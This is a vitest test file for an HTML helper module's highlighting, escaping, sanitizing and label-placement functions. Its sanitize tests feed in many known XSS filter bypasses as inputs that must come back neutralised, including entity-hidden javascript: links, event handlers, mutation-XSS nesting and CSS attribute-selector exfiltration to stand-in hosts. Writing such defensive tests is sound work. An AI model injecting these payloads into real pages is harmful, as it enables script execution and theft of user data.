import { describe, expect, it } from "vitest";
import { html } from "../../../src/foundation/data/html.ts";

describe("highlight and search", () => {
  it.each([
    ["aardvark", "a", "<b>aa</b>rdv<b>a</b>rk"],
    ['<a title="cat">cat</a>', "cat", '<a title="cat"><b>cat</b></a>'],
    ["a.b axb", ".", "a<b>.</b>b axb"],
    ["f(x) fx", "(", "f<b>(</b>x) fx"],
    ["Cat cAT dog", ["cat", "", "dog"], "<b>Cat</b> <b>cAT</b> <b>dog</b>"],
    ["plain", [], "plain"],
    ["plain", "", "plain"],
  ])("highlight(%j, %j) gives %j", (markup, terms, expected) => {
    expect(html.highlight(markup, terms)).toBe(expected);
  });

  it("takes terms literally, so a term holding | is not two terms", () => {
    expect(html.highlight("a|b a b", ["a|b"])).toBe("<b>a|b</b> a b");
    expect(html.highlight("a|b a b", ["a", "b"])).toBe("<b>a</b>|<b>b</b> <b>a</b> <b>b</b>");
  });

  it("matches the same text when the same list object is used twice", () => {
    const terms = ["a.", "b"];
    expect(html.highlight("a. ab", terms)).toBe("<b>a.</b> a<b>b</b>");
    expect(html.highlight("a. ab", terms)).toBe("<b>a.</b> a<b>b</b>");
    expect(terms).toEqual(["a.", "b"]);
  });

  it("wraps in the given prefix and suffix, or hands each run to a handler", () => {
    expect(html.highlight("one two", "two", "<em>", "</em>")).toBe("one <em>two</em>");
    const calls: unknown[][] = [];
    const out = html.highlight("xx abab y", ["a", "b"], (...args: unknown[]) => {
      calls.push(args);
      return "[" + args[0] + "]";
    });
    expect(out).toBe("xx [abab] y");
    expect(calls).toEqual([["abab", "b", 3, "xx abab y"]]);
  });

  it("keeps working past the bound on remembered term lists", () => {
    for (let i = 0; i < 250; i++) html.highlight("x", "term" + i);
    expect(html.highlight("term0 term249", ["term0"])).toBe("<b>term0</b> term249");
  });

  it.each([
    ['<img alt="tag">', "tag", -1],
    ['<i class="x">x</i>', "x", 13],
    ["nothing", "zzz", -1],
    ["anything", [], -1],
  ])("search(%j, %j) is %d", (markup, terms, expected) => {
    expect(html.search(markup, terms)).toBe(expected);
  });

  it("takes a non-text markup as its text form", () => {
    expect(html.highlight(1234, "23")).toBe("1<b>23</b>4");
  });
});

describe("escape", () => {
  it.each([
    [null, "null"],
    [undefined, "undefined"],
    [12.5, "12.5"],
    ['<a href="x">Tom & Jerry\'s</a>', "&lt;a href=&quot;x&quot;&gt;Tom &amp; Jerry's&lt;/a&gt;"],
    ["&lt;", "&amp;lt;"],
  ])("escape(%j) is %j", (value, expected) => {
    expect(html.escape(value)).toBe(expected);
  });
});

describe("sanitize", () => {
  it.each([
    ["<div>text</div>", "<div>text</div>"],
    ['<ul class="list"><li>one</li></ul>', '<ul class="list"><li>one</li></ul>'],
    ['<p>see url(x) and expression(y)</p>', "<p>see url(x) and expression(y)</p>"],
    ['<a href="https://example.com/a?b=1">x</a>', '<a href="https://example.com/a?b=1">x</a>'],
    ['<a href="mailto:a@b.c">m</a><a href="page.html#top">r</a>', '<a href="mailto:a@b.c">m</a><a href="page.html#top">r</a>'],
    ['<p style="color: red">c</p>', '<p style="color: red">c</p>'],
  ])("keeps harmless markup: %s", (markup, expected) => {
    expect(html.sanitize(markup)).toBe(expected);
  });

  it.each([
    ['<iframe src="https://x"></iframe><p>after</p>', "<p>after</p>"],
    ["<script>alert(1)</script>kept", "kept"],
    ["<object data=x><embed src=y></object><link rel=import href=z><meta http-equiv=refresh content=0><base href=//evil>", ""],
    ["<form><input name=a><textarea>typed</textarea></form>", "typed"],
    ["<custom-tag><b>bold</b></custom-tag>", "<b>bold</b>"],
    ["<!-- note --><p>a</p>", "<p>a</p>"],
    ["<svg><circle r=5></circle><foreignObject><p>in</p></foreignObject></svg>", "<svg><p>in</p></svg>"],
  ])("drops script-like elements with their content and unwraps other unknown ones: %s", (markup, expected) => {
    expect(html.sanitize(markup)).toBe(expected);
  });

  // Known ways past a pattern blacklist: each must come back without a script-capable attribute or scheme.
  const bypasses = [
    '<img src="x.png" onload = "steal()">',
    '<a href ="javascript:alert(1)">spaced</a>',
    '<a href="javascript&#58;alert(1)">entity colon</a>',
    '<a href="&#106;avascript:alert(1)">entity letter</a>',
    '<a href="java&#x09;script:alert(1)">tab</a>',
    '<a href=" &#14; javascript:alert(1)">control</a>',
    '<a href="JaVaScRiPt&colon;alert(1)">named colon</a>',
    "<img src=x onerror=alert(1)>",
    "<img/src=x/onerror=alert(1)>",
    '<svg/onload=alert(1)>',
    '<svg><a xlink:href="javascript:alert(1)"><text>svg link</text></a></svg>',
    '<svg><a href="javascript:alert(1)">svg href</a></svg>',
    '<button formaction="javascript:alert(1)">go</button>',
    '<img src="data:text/html,<script>alert(1)</script>">',
    '<a href="vbscript:msgbox(1)">vb</a>',
    '<details open ontoggle="alert(1)">d</details>',
    '<style>@import "https://evil/x.css"; p { color: red }</style>',
    "<style>p { background: u\\72l(https://evil/) }</style>",
    '<p style="background: url(javascript:alert(1))">u</p>',
    '<p style="width: expression(alert(1))">e</p>',
    '<p style="background: ur\\l(//evil)">escaped</p>',
    '<p style="background: uurl(a)rl(//evil)">joined</p>',
    '<p style="background: ur/url(a)**/l(//evil)">comment made by the removal</p>',
    '<p style="background: \\5c 75rl(//evil)">escape made by the decoding</p>',
    "<style>p { background: @im@importport url(x) }</style>",
    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    "<math><mi><a href='javascript:alert(1)'>m</a></mi></math>",
    // An HTML style moved into the svg by unwrapping is read as markup there, its entities decoded.
    '<svg><foreignObject><style>&#64;import "//evil/x.css"; p { background: &#117;rl(//evil/y.png) }</style></foreignObject></svg>',
    "<svg><desc><style>&lt;/style&gt;&lt;img src=x onerror=alert(1)&gt;</style></desc></svg>",
  ];

  it.each(bypasses)("neutralises %s", (markup) => {
    const out = html.sanitize(markup);
    // Parse the result again as the page would and look at every attribute and style text it holds.
    const template = document.createElement("template");
    template.innerHTML = out;
    for (const el of template.content.querySelectorAll("*")) {
      expect(["script", "iframe", "object", "embed", "link", "meta", "base"]).not.toContain(el.localName);
      for (const attribute of el.attributes) {
        expect(attribute.name.toLowerCase()).not.toMatch(/^on/);
        expect(attribute.value.replace(/[\s\u0000-\u001f]/g, "")).not.toMatch(/^(javascript|vbscript|data):/i);
        // Read as the style engine reads it: comments and escapes undone.
        const css = attribute.value.replace(/\/\*[\s\S]*?\*\//g, "").replace(/\\([\da-f]{1,6}) ?/gi, (_, h) => String.fromCodePoint(parseInt(h, 16)));
        expect(css).not.toMatch(/url\s*\(|expression\s*\(/i);
      }
      if (el.localName === "style") expect(el.textContent).not.toMatch(/@import|url\s*\(|</i);
    }
  });

  it("keeps the text of neutralised markup as text", () => {
    expect(html.sanitize('<a href ="javascript:alert(1)">spaced</a>')).toBe("<a>spaced</a>");

    expect(html.sanitize('<p style="color: red /* a note */">c</p>')).toBe('<p style="color: red /* a note */">c</p>');
  });
});

describe("sanitize: styles", () => {
  // Read as the style engine reads it (comments and escapes undone), the text may call only functions that
  // compute a value from their arguments.
  const HARMLESS = new Set(["rgb", "rgba", "hsl", "calc", "linear-gradient", "translate", "rotate", "var", "not", "nth-child", "is", "where"]);
  const calls = (css: string) =>
    [...css.replace(/\/\*[\s\S]*?(\*\/|$)/g, " ").replace(/\\([\da-f]{1,6})\s?|\\(.)/gi, (_, h, c) => (h ? String.fromCodePoint(parseInt(h, 16)) : c)).matchAll(/([-\w]+)\s*\(/g)].map((m) =>
      m[1].toLowerCase(),
    );
  const styleTexts = (markup: string) => {
    const t = document.createElement("template");
    t.innerHTML = markup;
    return [...t.content.querySelectorAll("*")].flatMap((el) => [el.getAttribute("style") ?? "", el.localName === "style" ? (el.textContent ?? "") : ""]);
  };

  it.each([
    "background-image:image-set('http://other-host/a' 1x)",
    'background: -webkit-image-set(url("//other-host/a") 1x, "//other-host/b" 2x)',
    "list-style-image: image-set('//other-host/l' 1x)",
    "mask-image: image-set('//other-host/m' 1x); -webkit-mask-image: image('//other-host/m2')",
    "background: \\69mage-set('//other-host/e' 1x)",
    "background: \\75 rl(//other-host/hex-space)",
    "background: U\\52L(//other-host/case)",
    "background: u/**/rl(//other-host/comment)",
    "background: ur\\\nl(//other-host/newline)",
    "background: cross-fade(url(//other-host/c1), url(//other-host/c2), 50%)",
    "background: element(#secret); content: src('//other-host/src')",
    "background: image-set(\")\" 1x, '//other-host/paren-in-string' 2x)",
    "background: linear-gradient(red, blue), url(//other-host/after-gradient)",
    "width: calc(1px + image-set('//other-host/nested' 1x))",
    "cursor: url(//other-host/cursor), auto; border-image: paint(worklet) 30",
    "content: attr(data-secret); background: -moz-element(#x)",
  ])("keeps no loading call in a style attribute: %s", (style) => {
    const out = html.sanitize(`<p style="${style.replace(/"/g, "&quot;")}">x</p>`);
    for (const css of styleTexts(out)) for (const name of calls(css)) expect(HARMLESS).toContain(name);
    expect(out).not.toMatch(/other-host/);
  });

  it.each([
    ["bold, lists, links and colours", '<b>b</b><ul><li style="color: #336699; list-style-type: square">i</li></ul><a href="https://example.com/a" style="color: rgb(0, 102, 204)">l</a>'],
    ["widths and spacing", '<table style="width: 100%; border-collapse: collapse"><tbody><tr><td style="width: calc(50% - 4px); padding: 2px 4px">c</td></tr></tbody></table>'],
    ["gradients, transforms and variables", '<div style="background: linear-gradient(to right, #fff, hsl(200, 50%, 50%)); transform: translate(-50%, 0) rotate(45deg); color: var(--text)">g</div>'],
    ["an svg's own presentation", '<svg width="20" height="20" fill="rgb(0, 0, 255)" style="vertical-align: middle"></svg>'],
    ["ids and names of its own", '<p id="outlet-notes">n</p><a name="section-2">s</a>'],
  ])("keeps ordinary formatting: %s", (_, markup) => {
    expect(html.sanitize(markup)).toBe(markup);
  });

  it("keeps the declarations around a removed call, and drops an svg presentation attribute's loading call", () => {
    expect(html.sanitize('<p style="color: red; background: image-set(\'//other-host/a\' 1x); width: 10px">c</p>')).toBe('<p style="color: red; background:  ; width: 10px">c</p>');
    expect(html.sanitize('<svg fill="url(//other-host/p.svg#g)" filter="url(//other-host/f.svg#f)"></svg>')).toBe('<svg fill=" " filter=" "></svg>');
  });

  it.each([
    ["@import", '@import url("//other-host/x.css"); @import "//other-host/y.css"; p { color: red }'],
    ["@font-face", "@font-face { font-family: f; src: url(//other-host/f.woff2) format('woff2') } p { font-family: f }"],
    ["attribute selectors, one per first character", 'input[value^="a"] { background-image: image-set("//other-host/exfil-a" 1x) } input[value^="b"] { color: red }'],
    ["attributes hidden in an escape, :is or nesting", "input\\[value] { color: red } :is(input[type]) { color: red } p { & + input[value] { color: red } }"],
    ["other elements read through :has", "body:has(input:checked) p { color: red }"],
    ["a brace that would end its rule early", "p { color: red } } body { display: none }"],
    ["a brace in a group rule's condition", "@media screen { @media } body { q { display: none } } }"],
    ["a rule after a pseudo-element", "p::before; body { display: none } p:first-line > body { display: none }"],
    ["an at-rule inside a rule", "p { @import '//other-host/z.css'; color: red }"],
    ["a scope of its own", "@scope (body) { p { color: red } } @scope (.y4-sanitized-abc) to (x) { p { color: red } }"],
    ["a group rule around attribute selectors", "@media screen { input[value^=a] { color: red } } @supports selector(a) { p { color: red } }"],
  ])("keeps no rule of a style element that loads or reaches outside the markup: %s", (_, sheet) => {
    const out = html.sanitize(`<style>${sheet}</style><p>x</p>`);
    const [text = ""] = styleTexts(out).filter((t) => t.includes("{"));
    expect(text).not.toMatch(/\[|&|@import|@font-face|@scope|:has|display/);
    for (const name of calls(text)) expect(HARMLESS).toContain(name);
    // Every selector left matches only the markup's top elements, of the class they carry, and what is inside them.
    const scope = /y4-sanitized-[a-z\d]+/.exec(out)?.[0];
    const preludes = [...text.split(`:where(.${scope}, .${scope} *)`).join("§").matchAll(/([^{}]*)\{/g)].map((m) => m[1].trim());
    for (const selector of preludes.filter((p) => !p.startsWith("@")).flatMap((list) => list.split(",").map((t) => t.trim()))) {
      expect(selector).toMatch(/^:is\([^§]*\)§(::?[-\w]+)?$/);
    }
    if (text) expect(out).toContain(`<p class="${scope}">x</p>`);
    expect(out).not.toMatch(/other-host/);
  });

  it("keeps a style element's confined rules in a scope of the markup's top elements, the same on a second pass", () => {
    const markup =
      '<style>p { color: red } li:nth-child(2), p:hover::first-letter { font-weight: bold } @media (max-width: 500px) { ::selection { width: 50% } }</style><p>a</p><ul class="x"><li>b</li></ul>text';
    const once = html.sanitize(markup);
    const scope = /y4-sanitized-[a-z\d]+/.exec(once)![0];
    const within = (subject: string, after = "") => `:is(${subject}):where(.${scope}, .${scope} *)${after}`;
    expect(once).toBe(
      `<style>${within("p")} { color: red }${within("li:nth-child(2)")}, ${within("p:hover", "::first-letter")} { font-weight: bold }` +
        `@media (max-width: 500px) {${within("*", "::selection")} { width: 50% }}</style><p class="${scope}">a</p><ul class="x ${scope}"><li>b</li></ul>text`,
    );
    expect(html.sanitize(once)).toBe(once);
    // Other rules get another scope; a scope class written into the markup is not kept.
    const other = html.sanitize(`<style>p { color: blue } .${scope} { color: blue }</style><p class="${scope}">c</p>`);
    expect(other).toMatch(/^<style>:is\(p\)[^{]+\{ color: blue \}<\/style><p class="y4-sanitized-[a-z\d]+">c<\/p>$/);
    expect(other).not.toContain(scope);
  });

  it.each([
    ["a style element left with no rule", "<style>@import '//other-host/x.css'; input[value] { color: red }</style><p>x</p>", "<p>x</p>"],
    ["a style element whose text reads otherwise as markup", '<svg><foreignObject><style>p { content: "&amp;" }</style></foreignObject></svg>', "<svg></svg>"],
  ])("drops %s", (_, markup, expected) => {
    expect(html.sanitize(markup)).toBe(expected);
  });
});

describe("sanitize: names that shadow the page's own", () => {
  it.each(["getElementById", "createElement", "querySelector", "cookie", "body", "forms", "submit", "action", "elements", "toString", " cookie "])(
    "drops an id or name of %j",
    (value) => {
      expect(html.sanitize(`<img src="x" name="${value}"><p id="${value}">p</p><button name="${value}" id="${value}">b</button>`)).toBe('<img src="x"><p>p</p><button>b</button>');
    },
  );
});

describe("notation", () => {
  it("centres a label on the point with the default settings", () => {
    expect(html.notation("<b>7</b>", [10, 20])).toBe(
      '<div style="; position: absolute; left: 10px; top: 20px; ">' +
        '<div style="transform: translate(-50%,-50%); transform-origin: center center;text-align: center; "><b>7</b></div></div>',
    );
  });

  it("anchors {x: 0, y: 0} at the top left corner, and a missing axis outside the container", () => {
    expect(html.notation("a", { x: 0, y: 0 })).toContain("left: 0px; top: 0px; ");
    expect(html.notation("a", { right: "5%", bottom: 3 })).toContain("right: 5%; bottom: 3px; ");
    expect(html.notation("a", { y: "" })).toContain("left: -100%; top: -100%; ");
  });

  it("places «after above» with offsets: origin left bottom, paddings, left aligned", () => {
    const settings: Record<string, unknown> = { to: "after above", offset: { major: 4, minor: 2 } };
    const out = html.notation("a", [0, 0], settings);
    expect(out).toContain("transform: translate(0px,-100%); transform-origin: left bottom;");
    expect(out).toContain("padding-left: 4px;");
    expect(out).toContain("padding-bottom: 2px;");
    expect(out).toContain("text-align: left; ");
    // The missing settings are filled in the caller's record.
    expect(settings).toMatchObject({ rotate: 0, className: "", style: "" });
  });

  it("rotates, adjusts after rotation, and carries the class and extra style", () => {
    const out = html.notation("a", [1, 2], { to: "before adj-below", rotate: 45, className: "tag", style: "color: red" });
    expect(out).toBe(
      '<div class="tag" style="color: red; position: absolute; left: 1px; top: 2px; ">' +
        '<div style="transform: translate(-100%,-50%) rotate(45deg) translate(0px,-50%); transform-origin: right center; padding-right: 0px; text-align: right; ">a</div></div>',
    );
  });
});
